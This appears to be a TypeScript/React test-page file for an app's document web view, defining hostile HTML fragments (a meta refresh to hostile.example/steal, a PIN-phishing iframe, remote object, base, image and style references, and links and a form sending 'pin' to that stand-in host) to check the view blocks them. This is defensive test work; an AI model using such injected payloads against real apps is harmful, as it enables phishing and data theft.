// Test pages for the browser journeys: the document web view over a portal
// document of the demo host ("?scenario=webview&document=3101"), read through
// the real service-host client with its document session and pictures.

import { useEffect, useState } from 'react';

import { ConnectorService } from '#app/services/connector_service.ts';
import { GlobalMapTavlin } from '#app/global_map_tavlin.ts';
import { WebViewDocument } from '#app/modules/app_shared/web/views/web_view_document.tsx';
import { CacheableDocSession } from '#app/util/connector/cacheable_docsession.ts';
import { CacheableDocument } from '#app/util/connector/cacheable_document.ts';
import { LocalStorageService } from '#core/services/local_storage_service.ts';
import { setUrlLauncher } from '#core/util/functions/platform/url_launcher.ts';
import { UrlLauncherMemory } from '#core/util/functions/platform/url_launcher_memory.ts';
import { ModulePage } from '#core/util/page/module_page.tsx';
import { storeDemoPairing } from './demo_pairing.ts';

/** What the journeys put on the page before it loads to pair it with the demo host. */
export interface WebViewPairing {
  readonly token: string;
  readonly loginKey: string;
}

declare global {
  interface Window {
    __webViewPairing?: WebViewPairing;
  }
}

let paired: Promise<void> = Promise.resolve();

async function pairWithDemoHost(): Promise<void> {
  await LocalStorageService.init();
  const pairing = window.__webViewPairing;
  if (pairing === undefined) return;
  await storeDemoPairing(pairing.token, pairing.loginKey);
  const style = await fetch('/assets/style.css');
  if (style.ok) GlobalMapTavlin.documentStyle = await style.text();
}

class WebViewDocumentPage extends ModulePage {
  constructor(private readonly _id: string) {
    super();
  }

  getTitle(): string {
    return 'Nieuws';
  }

  buildPage() {
    return <DocumentView id={this._id} />;
  }
}

function DocumentView({ id }: { readonly id: string }) {
  const [document, setDocument] = useState<CacheableDocument | undefined>(undefined);
  useEffect(() => {
    void (async () => {
      await paired;
      setDocument(await new CacheableDocument(id).getFullDocument());
    })();
  }, [id]);
  if (document?.html === undefined) return <p data-testid="document-loading">Laden…</p>;
  return (
    <div className="ion-padding-vertical">
      <h2 className="ion-padding-horizontal" data-testid="document-subtitle">
        {document.subTitle}
      </h2>
      <WebViewDocument
        id={id}
        isDark={false}
        css={GlobalMapTavlin.documentStyle}
        html={document.html}
        mainTolvex={document.mainTolvex ?? ''}
        imageKeys={document.imageIds}
        imageLinks={document.imageUrls}
        getImage={async (key) => {
          const url = await ConnectorService.getImageAsDataUrl(key, CacheableDocSession.getSession);
          return url === '' ? undefined : url;
        }}
      />
      <p className="ion-padding-horizontal">Onder het document.</p>
    </div>
  );
}

const documentId = new URLSearchParams(window.location.search).get('document') ?? '3101';

/**
 * A fragment as a hostile document page might send it: a refresh to another
 * address, a nested frame that would ask for the PIN, an object, a base, a
 * picture and a style sheet from that address, around the document's own text
 * and its one picture (key 1).
 */
export const hostileFragment = [
  '<h3>Kantine open op vrijdag</h3>',
  '<p>De kantine is vrijdag van 12:00 tot 13:30 open.</p>',
  '<meta http-equiv="refresh" content="0;url=http://hostile.example/steal">',
  '<iframe src="http://hostile.example/pin" width="300" height="120"></iframe>',
  '<object data="http://hostile.example/object"></object><embed src="http://hostile.example/embed">',
  '<base href="http://hostile.example/">',
  '<img src="http://hostile.example/pixel.png" alt="">',
  '<link rel="stylesheet" href="http://hostile.example/style.css">',
  '<div style="background: url(http://hostile.example/background.png)">Tot vrijdag!</div>',
  '<span><span id="image_1">foto</span></span>',
].join('\n');

/** A small picture, as the image connector's answer reaches the view. */
const pictureDataUrl =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAABAAAAAQCAIAAACQkWg2AAAAFklEQVR4nGPQqj9AEmIY1TCqYfhqAABVaGkQNHWVlQAAAABJRU5ErkJggg==';

declare global {
  interface Window {
    /** The image keys the hostile document's view asked for, in order. */
    __documentImageRequests?: number[];
  }
}

/** A hostile fragment in the document view, with no service host behind it. */
class FragmentPage extends ModulePage {
  constructor(
    private readonly _id: string,
    private readonly _html: string,
    private readonly _imageKeys: readonly number[],
    private readonly _getImage: (key: number) => Promise<string | undefined>,
  ) {
    super();
  }

  getTitle(): string {
    return 'Nieuws';
  }

  buildPage() {
    return (
      <div className="ion-padding-vertical">
        <WebViewDocument
          id={this._id}
          isDark={false}
          css="body { font-family: sans-serif; margin: 8px; }"
          html={this._html}
          mainTolvex="portal.tavlin-demo.example"
          imageKeys={this._imageKeys}
          imageLinks={new Map()}
          getImage={this._getImage}
        />
      </div>
    );
  }
}

/** The hostile document's picture, each request recorded. */
function recordedPicture(key: number): Promise<string> {
  (window.__documentImageRequests ??= []).push(key);
  return Promise.resolve(pictureDataUrl);
}

/**
 * A fragment whose links are of every kind a page can follow: an image map's
 * area, SVG links by "xlink:href" and by "href", a form with its submit
 * button, and a plain link, each to the hostile address.
 */
export const hostileLinksFragment = [
  '<p>Kies een plek op de kaart.</p>',
  `<img src="${pictureDataUrl}" usemap="#plan" width="200" height="60" alt="plattegrond" style="display: block">`,
  '<map name="plan"><area shape="rect" coords="0,0,200,60" href="http://hostile.example/area" alt="Kantine" data-testid="area"></map>',
  '<svg width="200" height="80" xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">',
  '<a xlink:href="http://hostile.example/svg-xlink" data-testid="svg-xlink"><rect x="0" y="0" width="90" height="80" fill="#48c"></rect></a>',
  '<a href="http://hostile.example/svg-href" data-testid="svg-href"><rect x="100" y="0" width="90" height="80" fill="#c84"></rect></a>',
  '</svg>',
  '<form action="http://hostile.example/form" method="get"><input name="q" value="pin"><button type="submit" data-testid="form-submit">Verstuur</button></form>',
  '<p><a href="http://hostile.example/link" data-testid="link">Lees verder</a></p>',
].join('\n');

declare global {
  interface Window {
    /** The addresses the hostile links' view handed to the phone's handler, in order. */
    __openedLinks?: () => string[];
  }
}

export const webViewScenarios = {
  hostilelinks: {
    routes: { '/hostilelinks': () => new FragmentPage('hostilelinks', hostileLinksFragment, [], () => Promise.resolve(undefined)) },
    initial: '/hostilelinks',
    setUp: () => {
      // Links are recorded, never opened: the journey checks what the app would open.
      const launcher = new UrlLauncherMemory();
      setUrlLauncher(launcher);
      window.__openedLinks = () => [...launcher.opened];
    },
  },
  hostiledocument: {
    routes: { '/hostiledocument': () => new FragmentPage('hostile', hostileFragment, [1], recordedPicture) },
    initial: '/hostiledocument',
  },
  webview: {
    routes: { '/webview': () => new WebViewDocumentPage(documentId) },
    initial: '/webview',
    setUp: () => {
      paired = pairWithDemoHost();
    },
  },
};
